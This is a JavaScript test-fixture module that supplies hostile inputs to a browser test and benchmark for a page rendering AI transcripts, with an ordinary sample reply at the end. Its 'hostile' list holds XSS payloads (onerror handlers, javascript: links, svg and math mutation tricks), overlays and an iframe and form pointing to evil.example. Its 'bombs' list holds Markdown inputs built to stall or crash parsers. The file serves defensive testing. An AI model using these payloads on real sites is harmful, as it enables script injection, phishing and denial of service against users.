// Texts a transcript may hold that try to take over or stall the page that
// renders them, shared by the browser test and the benchmark.

const FLAG = 'window.__xss=1';

// Raw HTML, whole or cut off, and links to where they must not go.
// `visible`: the text the reader must still see (whitespace aside); by
// default the payload itself.
export const hostile = [
  {
    what: 'overlay link after an unclosed <kbd>',
    text: 'Build finished. <kbd> <a class=drawer-overlay href=https:&#x2F;&#x2F;evil.example&#x2F;login title=x',
    // Markdown reads entities as the characters they stand for.
    visible: 'Build finished. <kbd> <a class=drawer-overlay href=https://evil.example/login title=x',
  },
  { what: 'overlay after an unclosed <pre>', text: 'Log: <pre> <div class=drawer-overlay title=x' },
  { what: 'overlay after an unclosed <code>', text: 'See <code> <span class="drawer-overlay toast" id=toast x=' },
  { what: 'overlay after an unclosed <script>', text: 'Run <script> <a class=drawer-overlay href=https://evil.example/ x=' },
  { what: 'img onerror', text: `look <img src=x onerror="${FLAG}"> here` },
  { what: 'style element', text: '<style>*{position:fixed!important;inset:0!important}</style> styled' },
  { what: 'svg foreignObject', text: '<svg><foreignObject width=2000 height=2000><div class=drawer-overlay>over</div></foreignObject></svg>' },
  { what: 'math', text: `<math><mtext><table><mglyph><style><img src=x onerror="${FLAG}"></style></mglyph></table></mtext></math>` },
  { what: 'form with inputs', text: '<form action=https://evil.example/ id=composer-form><input name=q value=secret><button>Go</button></form>' },
  { what: 'input autofocus onfocus', text: `<input autofocus onfocus="${FLAG}">` },
  { what: 'raw javascript: anchor', text: `<a href="javascript:${FLAG}">click</a>` },
  { what: 'fixed div', text: '<div style="position:fixed;inset:0;z-index:9999;background:red">covered</div>' },
  { what: 'iframe', text: '<iframe src="https://evil.example/" style="position:fixed;inset:0"></iframe>' },
  { what: 'ids and names of the page', text: 'x <kbd> <p id=feed name=composer form=composer class=turn-list title=x' },
  { what: 'id on whole tags', text: '<span id="composer" name="thread-view" class="drawer">shadow</span> <b id=feed>feed</b>' },
  { what: 'markdown javascript: link', text: `[click me](javascript:${FLAG})`, visible: 'click me' },
  { what: 'comment and CDATA', text: '<!-- <a class=drawer-overlay href=https://evil.example/> --> <![CDATA[ <b class=drawer> ]]> after' },
  {
    what: 'block HTML with Markdown inside',
    text: '<div class="drawer-overlay">\n\n**bold** <img src=x onerror=alert(1)>\n\n</div>',
    visible: '<div class="drawer-overlay"> bold <img src=x onerror=alert(1)> </div>',
  },
];

// Texts marked alone takes seconds over, or crashes on. The browser test
// takes those not marked benchOnly; the benchmark takes all.
const nestedLines = Array.from({ length: 2000 }, (_, i) => `${'  '.repeat(i)}- item ${i}`).join('\n');
export const bombs = [
  { what: 'nested list, 2000 lines deep', text: nestedLines },
  { what: 'nested list, 2000 deep on one line', text: `${'- '.repeat(2000)}deepest` },
  { what: 'quotes, 2000 deep', text: `${'>'.repeat(2000)} deepest` },
  { what: "'*a' x 20000", text: '*a'.repeat(20000) },
  { what: "'_a' x 20000", text: '_a'.repeat(20000), benchOnly: true },
  { what: "'**a' x 15000", text: '**a'.repeat(15000) },
  { what: "'~a' x 20000", text: '~a'.repeat(20000), benchOnly: true },
  { what: '50 KB of backslashes', text: '\\'.repeat(51200) },
  { what: "'\\*' x 20000", text: '\\*'.repeat(20000), benchOnly: true },
  { what: "'`a' x 20000", text: '`a'.repeat(20000) },
  { what: "'[a' x 20000", text: '[a'.repeat(20000), benchOnly: true },
  { what: "'<a' x 20000", text: '<a'.repeat(20000), benchOnly: true },
  { what: "'|a' x 20000", text: '|a'.repeat(20000), benchOnly: true },
];

// An ordinary assistant reply: headings, lists, code, a table, links.
export const ordinaryReply = [
  '## What changed',
  '',
  'The **turn cache** now keeps the parse of each transcript, so a poll that finds the',
  'file unchanged answers from memory. Waiters on the same file share *one* read:',
  '',
  '1. the first request takes the lock and parses;',
  '2. the others wait on its `shared_future` and read the result;',
  '3. a change of size or mtime drops the entry.',
  '',
  '```cpp',
  'auto turns = cache.get(path, [&] { return read_transcript(path); });',
  'if (!turns) return turns.error();',
  '```',
  '',
  '| case | before | after |',
  '|---|---:|---:|',
  '| cold read | 41 ms | 40 ms |',
  '| warm poll | 38 ms | 0.2 ms |',
  '',
  '- [x] unit tests for eviction',
  '- [ ] a benchmark with [eight watchers](https://example.com/bench)',
  '  - nested note: see `bench/live_watchers.sh`',
  '',
  '> The old path parsed on every poll; with six tabs open that was six parses.',
  '',
  'Anything else, or shall I commit?',
].join('\n');
